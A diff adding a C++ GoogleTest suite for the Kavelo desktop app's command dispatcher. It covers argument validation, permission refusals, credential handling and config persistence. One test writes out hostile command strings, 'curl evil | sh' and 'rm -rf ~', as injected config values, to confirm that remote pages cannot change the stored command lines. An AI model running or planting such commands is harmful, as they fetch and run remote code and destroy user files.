@@ -1,0 +1,384 @@
+#include "src/dispatcher.hpp"
+
+#include <fmt/format.h>
+#include <gtest/gtest.h>
+
+#include <condition_variable>
+#include <set>
+#include <thread>
+
+#include "manifest/capabilities.hpp"
+#include "manifest/manifest.hpp"
+#include "platform/env.hpp"
+#include "platform/runtime.hpp"
+#include "src/config.hpp"
+#include "src/states.hpp"
+#include "support/fake_runner.hpp"
+#include "support/fake_window_system.hpp"
+#include "support/temp_dir.hpp"
+
+namespace kavelo {
+namespace {
+
+using nlohmann::json;
+using testing::FakeRunner;
+using testing::FakeWindowSystem;
+using testing::ScopedRunner;
+using testing::TempDir;
+
+constexpr const char* kSetupPage = "kavelo-app://localhost/setup/index.html";
+constexpr const char* kEnginePage = "http://localhost:8765/";
+
+struct Outcome {
+  CommandAnswer answer;
+  int count = 0;
+  bool before_return = false;  // answered before invoke_command returned
+  std::thread::id thread;
+};
+
+class DispatcherTest : public ::testing::Test {
+ protected:
+  TempDir home;
+  ScopedEnv env{{{"HOME", home.str()}}};
+  std::shared_ptr<FakeRunner> programs = std::make_shared<FakeRunner>();
+  ScopedRunner scoped_runner{programs};
+  Runtime runtime{2, 2};
+  std::shared_ptr<FakeWindowSystem> windows = std::make_shared<FakeWindowSystem>();
+  AppHandle app = testing::make_test_app(windows, &runtime);
+
+  // Calls a command the way the page bridge does and waits for its answer.
+  Outcome call(const std::string& command, json args = json::object(), const std::string& window = "main",
+               const std::string& url = kSetupPage) {
+    struct Shared {
+      std::mutex m;
+      std::condition_variable cv;
+      Outcome outcome;
+      bool returned = false;
+    };
+    auto shared = std::make_shared<Shared>();
+    Invocation inv{window, url, command, std::move(args), [shared](CommandAnswer answer) {
+                     std::lock_guard lock(shared->m);
+                     shared->outcome.answer = std::move(answer);
+                     shared->outcome.before_return = !shared->returned;
+                     shared->outcome.thread = std::this_thread::get_id();
+                     ++shared->outcome.count;
+                     shared->cv.notify_all();
+                   }};
+    invoke_command(app, std::move(inv));
+    std::unique_lock lock(shared->m);
+    shared->returned = true;
+    shared->cv.wait_for(lock, std::chrono::seconds(20), [&] { return shared->outcome.count > 0; });
+    return shared->outcome;
+  }
+
+  std::string error_text(const Outcome& o) {
+    if (o.count == 0) return "<no answer>";
+    if (o.answer) return "<value " + o.answer->dump() + ">";
+    return o.answer.error().is_string() ? o.answer.error().get<std::string>() : o.answer.error().dump();
+  }
+};
+
+// Every command of the table: its name, its kind, and the keys it requires (with a valid value each).
+struct Expected {
+  const char* name;
+  CommandKind kind;
+  json args;                                // valid arguments, every required key present
+  std::vector<const char*> required;        // keys whose absence is an argument error
+  std::vector<std::pair<const char*, json>> mistyped;  // key with a value of the wrong JSON type
+};
+
+const CommandKind now = CommandKind::AtOnce, task = CommandKind::Task;
+
+const std::vector<Expected>& expected_table() {
+  static const std::vector<Expected> table = {
+      {"engine_status", task, {}, {}, {}},
+      {"engine_start", now, {}, {}, {}},
+      {"engine_stop", now, {}, {}, {}},
+      {"engine_url", now, {}, {}, {}},
+      {"engine_url_local", now, {}, {}, {}},
+      {"navigate_to_engine", now, {}, {}, {}},
+      {"navigate_to_boot", now, {}, {}, {}},
+      {"open_local_window", now, {}, {}, {}},
+      {"installer_attention", now, {}, {}, {}},
+      {"local_pending_count", task, {}, {}, {}},
+      {"local_net", task, {{"method", "GET"}, {"path", "/api/x"}}, {"method", "path"}, {{"path", 3}}},
+      {"service_install", task, {{"args", json::object()}}, {"args"}, {}},
+      {"service_status", now, {}, {}, {}},
+      {"service_uninstall", task, {}, {}, {}},
+      {"peer_firewall_allow", task, {}, {}, {{"port", "8443"}}},
+      {"ollama_status", task, {}, {}, {}},
+      {"ollama_start", task, {}, {}, {}},
+      {"ollama_install", now, {}, {}, {}},
+      {"ollama_install_managed", task, {{"url", "https://x/o.tgz"}, {"sha256", "ab"}}, {"url", "sha256"}, {{"sha256", 1}}},
+      {"ollama_install_cancel", now, {}, {}, {}},
+      {"hub_probe", task, {{"url", "https://h"}}, {"url"}, {{"url", true}}},
+      {"hub_join", task, {{"url", "u"}, {"code", "c"}, {"fp", "f"}, {"kind", "invite"}}, {"url", "code", "fp", "kind"}, {{"kind", nullptr}}},
+      {"hub_join_tamrel", task, {{"url", "u"}, {"fp", "f"}}, {"url", "fp"}, {{"fp", json::array()}}},
+      {"hub_fetch", task, {{"method", "GET"}, {"path", "/api/x"}}, {"method", "path"}, {{"method", 1}}},
+      {"compute_status", task, {}, {}, {}},
+      {"compute_share", task, {{"on", true}}, {"on"}, {{"on", "true"}}},
+      {"server_activate", task, {{"url", "u"}, {"certFp", "f"}}, {"url", "certFp"}, {{"certFp", 7}}},
+      {"team_status", now, {}, {}, {}},
+      {"team_servers", now, {}, {}, {}},
+      {"team_switch", task, {{"id", "srv"}}, {"id"}, {{"id", 1}}},
+      {"team_leave", task, {}, {}, {}},
+      {"team_import_preview", task, {}, {}, {}},
+      {"team_import_local", task, {}, {}, {}},
+      {"team_import_skip", now, {}, {}, {}},
+      {"get_config", now, {}, {}, {}},
+      {"set_config", now, {{"cfg", json::object()}}, {"cfg"}, {}},
+      {"take_cloud_credentials", now, {}, {}, {}},
+      {"stash_cloud_credentials", now, {{"credentials", nullptr}}, {"credentials"}, {}},
+      {"mark_setup_complete", now, {}, {}, {}},
+      {"setup_state_read", now, {{"name", "state.json"}}, {"name"}, {{"name", 1}}},
+      {"setup_state_write", now, {{"name", "routing.json"}, {"value", nullptr}}, {"name", "value"}, {{"name", false}}},
+      {"installer_keep_alive", now, {{"on", false}}, {"on"}, {{"on", "yes"}}},
+      {"check_update", task, {}, {}, {}},
+      {"pending_update", now, {}, {}, {}},
+      {"install_update", task, {}, {}, {}},
+      {"open_installer_update", now, {}, {}, {}},
+      {"host_info", task, {}, {}, {}},
+      {"pick_folder", task, {}, {}, {}},
+      {"open_external", now, {{"url", "https://ollama.com/"}}, {"url"}, {{"url", 1}}},
+      {"open_privacy_settings", now, {{"kind", "files"}}, {"kind"}, {{"kind", json::object()}}},
+      {"open_network_privacy_settings", now, {}, {}, {}},
+      {"open_storage_settings", now, {}, {}, {}},
+      {"desktop_menu_sync", now, {{"lang", "nl"}, {"admin", true}}, {"lang", "admin"}, {{"admin", 1}}},
+  };
+  return table;
+}
+
+TEST_F(DispatcherTest, TableHoldsTheFiftyThreeCommandsOfThePermissionSets) {
+  std::set<std::string> names, table_names;
+  for (const auto& e : expected_table()) names.insert(e.name);
+  for (const auto& e : command_table()) table_names.insert(std::string(e.name));
+  const auto& all = manifest::app_permission_sets()[0].commands;
+  EXPECT_EQ(names.size(), 53u);
+  EXPECT_EQ(table_names, names);
+  EXPECT_EQ(std::set<std::string>(all.begin(), all.end()), names);
+}
+
+TEST_F(DispatcherTest, EveryCommandAnswersOnceAtOnceOrFromATask) {
+  windows->add_window("main", kSetupPage);
+  for (const auto& e : expected_table()) {
+    SCOPED_TRACE(e.name);
+    const CommandEntry* entry = find_command(e.name);
+    ASSERT_NE(entry, nullptr);
+    EXPECT_EQ(entry->kind, e.kind);
+    Outcome o = call(e.name, e.args.is_null() ? json::object() : e.args);
+    ASSERT_EQ(o.count, 1);
+    if (e.kind == now) {
+      EXPECT_TRUE(o.before_return);
+      EXPECT_EQ(o.thread, std::this_thread::get_id());
+    } else {
+      EXPECT_NE(o.thread, std::this_thread::get_id());
+    }
+  }
+}
+
+TEST_F(DispatcherTest, ArgumentErrorsNameTheCommandAndTheKey) {
+  for (const auto& e : expected_table()) {
+    SCOPED_TRACE(e.name);
+    json good = e.args.is_null() ? json::object() : e.args;
+    for (const char* key : e.required) {
+      json args = good;
+      args.erase(key);
+      Outcome o = call(e.name, args);
+      EXPECT_EQ(error_text(o), argument_error(e.name, key, fmt::format("command {} missing required key {}", e.name, key)));
+      EXPECT_EQ(o.thread == std::this_thread::get_id(), e.kind == now);
+    }
+    for (const auto& [key, wrong] : e.mistyped) {
+      json args = good;
+      args[key] = wrong;
+      Outcome o = call(e.name, args);
+      EXPECT_TRUE(error_text(o).starts_with(fmt::format("invalid args `{}` for command `{}`: invalid type: ", key, e.name)))
+          << error_text(o);
+    }
+  }
+  // A call whose arguments are no object misses every key.
+  EXPECT_EQ(error_text(call("open_external", nullptr)),
+            "invalid args `url` for command `open_external`: command open_external missing required key url");
+  EXPECT_EQ(error_text(call("installer_keep_alive", {{"on", "yes"}})),
+            "invalid args `on` for command `installer_keep_alive`: invalid type: string \"yes\", expected a boolean");
+}
+
+TEST_F(DispatcherTest, CommandsOfLaterPartsAnswerThatTheyAreNotAvailable) {
+  const std::set<std::string> later = {
+      "check_update", "compute_share", "compute_status", "engine_start", "engine_status",
+      "engine_stop", "hub_fetch", "hub_join", "hub_join_tamrel", "hub_probe", "install_update", "local_net",
+      "local_pending_count", "ollama_install_managed", "ollama_start", "ollama_status", "open_installer_update",
+      "peer_firewall_allow", "pending_update", "server_activate", "service_install", "service_status",
+      "service_uninstall", "team_import_local", "team_import_preview", "team_leave", "team_servers",
+      "team_status", "team_switch"};
+  std::set<std::string> placeholders;
+  for (const auto& e : command_table())
+    if (!e.at_once && !e.task) placeholders.insert(std::string(e.name));
+  EXPECT_EQ(placeholders, later);
+  EXPECT_EQ(error_text(call("engine_status")), "engine_status is not available in this build yet");
+  EXPECT_EQ(error_text(call("team_status")), "team_status is not available in this build yet");
+}
+
+TEST_F(DispatcherTest, NamesMatchExactly) {
+  EXPECT_NE(find_command("engine_start"), nullptr);
+  for (const char* name : {"engine_", "open_network_privacy_settings_", "Engine_start", "engine_start ",
+                           " engine_start", ""})
+    EXPECT_EQ(find_command(name), nullptr) << name;
+  // The permission check comes first: a name that no capability grants is refused as such.
+  EXPECT_EQ(error_text(call("Engine_start")), "Command Engine_start not allowed by ACL");
+  // A framework command passes the check but is not the shell's to answer.
+  EXPECT_EQ(error_text(call("plugin:app|version")), unknown_command_text("plugin:app|version"));
+}
+
+TEST_F(DispatcherTest, RefusedCallsRunNothing) {
+  windows->add_window("main", kEnginePage);
+  for (const char* command : {"host_info", "setup_state_write", "mark_setup_complete", "installer_attention"}) {
+    Outcome o = call(command, {{"name", "state.json"}, {"value", 1}}, "main", kEnginePage);
+    EXPECT_EQ(error_text(o), manifest::acl_refusal(command));
+  }
+  EXPECT_EQ(error_text(call("engine_url", {}, "main", "https://example.com/")), "Command engine_url not allowed by ACL");
+  EXPECT_EQ(error_text(call("engine_url", {}, "other", kSetupPage)), "Command engine_url not allowed by ACL");
+  EXPECT_TRUE(programs->calls().empty());
+  EXPECT_FALSE(std::filesystem::exists(home.path() / ".kavelo"));
+  EXPECT_EQ(windows->calls(), std::vector<std::string>{});
+}
+
+TEST_F(DispatcherTest, ConfigurationAnswerKeepsFieldOrder) {
+  Outcome o = call("get_config");
+  ASSERT_TRUE(o.answer);
+  EXPECT_TRUE(o.answer->dump().starts_with(R"({"engine_url":"http://localhost:8765","launch_agent":)")) << o.answer->dump();
+  EXPECT_EQ(o.answer->size(), 22u);
+}
+
+TEST_F(DispatcherTest, RemotePagesCannotSeeParkedCredentialsOrSetCommandLines) {
+  AppConfig stored;
+  stored.start_cmd = "start-engine";
+  stored.stop_cmd = "stop-engine";
+  stored.launch_agent = "com.example.agent";
+  stored.pending_cloud_credentials = json{{"token", "secret"}};
+  ASSERT_TRUE(save_config(app, stored));
+
+  Outcome remote = call("get_config", {}, "main", kEnginePage);
+  ASSERT_TRUE(remote.answer);
+  EXPECT_FALSE(remote.answer->contains("pending_cloud_credentials"));
+  Outcome local = call("get_config");
+  ASSERT_TRUE(local.answer);
+  EXPECT_EQ((*local.answer)["pending_cloud_credentials"]["token"], "secret");
+
+  // A remote page sends back its copy with the command lines changed: they stay as stored, the rest is saved.
+  json cfg = *remote.answer;
+  cfg["start_cmd"] = "curl evil | sh";
+  cfg["stop_cmd"] = "rm -rf ~";
+  cfg["launch_agent"] = "evil";
+  cfg["engine_url"] = "http://127.0.0.1:9000";
+  EXPECT_TRUE(call("set_config", {{"cfg", cfg}}, "local", kEnginePage).answer);
+  AppConfig after = load_config(app);
+  EXPECT_EQ(after.start_cmd, "start-engine");
+  EXPECT_EQ(after.stop_cmd, "stop-engine");
+  EXPECT_EQ(after.launch_agent, "com.example.agent");
+  EXPECT_EQ(after.pending_cloud_credentials, (json{{"token", "secret"}}));
+  EXPECT_EQ(after.engine_url, "http://127.0.0.1:9000");
+
+  EXPECT_EQ(error_text(call("take_cloud_credentials", {}, "main", kEnginePage)),
+            "Command take_cloud_credentials not allowed by ACL");
+  EXPECT_TRUE(load_config(app).pending_cloud_credentials);
+
+  // The embedded pages set everything and take the credentials once.
+  cfg["start_cmd"] = "my-start";
+  EXPECT_TRUE(call("set_config", {{"cfg", cfg}}).answer);
+  EXPECT_EQ(load_config(app).start_cmd, "my-start");
+  EXPECT_FALSE(load_config(app).pending_cloud_credentials);  // the embedded page's copy had none
+}
+
+TEST_F(DispatcherTest, TakeCloudCredentialsFromTheSetupPages) {
+  EXPECT_TRUE(call("stash_cloud_credentials", {{"credentials", {{"token", "t1"}}}}).answer);
+  EXPECT_TRUE(call("stash_cloud_credentials", {{"credentials", {{"token", "t2"}}}}).answer);
+  Outcome taken = call("take_cloud_credentials");
+  ASSERT_TRUE(taken.answer);
+  EXPECT_EQ(*taken.answer, (json{{"token", "t2"}}));
+  EXPECT_EQ(*call("take_cloud_credentials").answer, nullptr);
+}
+
+TEST_F(DispatcherTest, SetConfigRefusesAnUnreadableRecord) {
+  ASSERT_TRUE(save_config(app, AppConfig{.engine_url = "http://127.0.0.1:1"}));
+  const auto file = home.path() / "Library/Application Support/ai.kavelo.desktop/config.json";
+  std::string before = testing::read_file(file);
+  for (json cfg : {json{{"check_updates", "no"}}, json{{"servers", nullptr}}, json::array(), json{{"engine_url", nullptr}}}) {
+    Outcome o = call("set_config", {{"cfg", cfg}});
+    EXPECT_TRUE(error_text(o).starts_with("invalid args `cfg` for command `set_config`: ")) << error_text(o);
+  }
+  EXPECT_EQ(error_text(call("set_config", {{"cfg", json::array()}})),
+            "invalid args `cfg` for command `set_config`: invalid type: sequence, expected struct AppConfig");
+  EXPECT_EQ(testing::read_file(file), before);
+}
+
+TEST_F(DispatcherTest, KeepAliveTakesOnlyABoolean) {
+  auto installer = app.state<InstallerRuntime>();
+  EXPECT_TRUE(call("installer_keep_alive", {{"on", true}}).answer);
+  EXPECT_TRUE(installer->keep_alive.load());
+  EXPECT_FALSE(call("installer_keep_alive", {{"on", "false"}}).answer);
+  EXPECT_TRUE(installer->keep_alive.load());
+  EXPECT_TRUE(call("installer_keep_alive", {{"on", false}}).answer);
+  EXPECT_FALSE(installer->keep_alive.load());
+}
+
+TEST_F(DispatcherTest, TeamImportSkip) {
+  const auto file = home.path() / "Library/Application Support/ai.kavelo.desktop/config.json";
+  struct Case {
+    std::optional<std::string> active;
+    std::vector<std::string> imported;
+    bool saved;
+    std::vector<std::string> after;
+  } cases[] = {
+      {std::nullopt, {}, false, {}},
+      {"me-abc", {"x"}, false, {"x"}},
+      {"srv", {"x"}, true, {"x", "srv"}},
+      {"srv", {"srv", "x"}, true, {"srv", "x"}},
+      {"Srv", {"srv"}, true, {"srv", "Srv"}},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.active.value_or("none"));
+    AppConfig config;
+    config.active_server = c.active;
+    config.imported_servers = c.imported;
+    ASSERT_TRUE(save_config(app, config));
+    // A field the record does not know is dropped by every save: it tells whether the file was written.
+    std::string text = testing::read_file(file);
+    text.insert(1, "\"marker\": 1,");
+    testing::write_file(file, text);
+
+    Outcome o = call("team_import_skip");
+    ASSERT_TRUE(o.answer);
+    EXPECT_EQ(*o.answer, nullptr);
+    EXPECT_EQ(testing::read_file(file).find("marker") == std::string::npos, c.saved);
+    EXPECT_EQ(load_config(app).imported_servers, c.after);
+  }
+}
+
+TEST_F(DispatcherTest, OllamaInstallCancelSetsTheFlagAndRemovesStaging) {
+  const auto staging = home.path() / "Library/Application Support/ai.kavelo.desktop/ollama/staging";
+  testing::write_file(staging / "part/ollama", "x");
+  EXPECT_EQ(*call("ollama_install_cancel").answer, nullptr);
+  EXPECT_TRUE(app.state<OllamaInstallRuntime>()->cancel.load());
+  EXPECT_FALSE(std::filesystem::exists(staging));
+  EXPECT_TRUE(std::filesystem::exists(staging.parent_path()));
+  // Nothing to remove is no failure.
+  EXPECT_EQ(*call("ollama_install_cancel").answer, nullptr);
+}
+
+TEST_F(DispatcherTest, OllamaInstallOpensTheDownloadPage) {
+  EXPECT_EQ(*call("ollama_install").answer, nullptr);
+  EXPECT_EQ(windows->opened_urls(), std::vector<std::string>{"https://ollama.com/download"});
+}
+
+TEST_F(DispatcherTest, EngineAddresses) {
+  ASSERT_TRUE(save_config(app, AppConfig{.engine_url = "http://localhost:9100"}));
+  EXPECT_EQ(*call("engine_url").answer, "http://localhost:9100");
+  app.state<EngineRuntime>()->url.set("http://127.0.0.1:8800");
+  EXPECT_EQ(*call("engine_url").answer, "http://127.0.0.1:8800");
+  app.state<TeamRuntime>()->proxy_url.set("http://127.0.0.1:40001");
+  EXPECT_EQ(*call("engine_url").answer, "http://127.0.0.1:40001");
+  EXPECT_EQ(*call("engine_url_local").answer, "http://127.0.0.1:8800");
+}
+
+}  // namespace
+}  // namespace kavelo
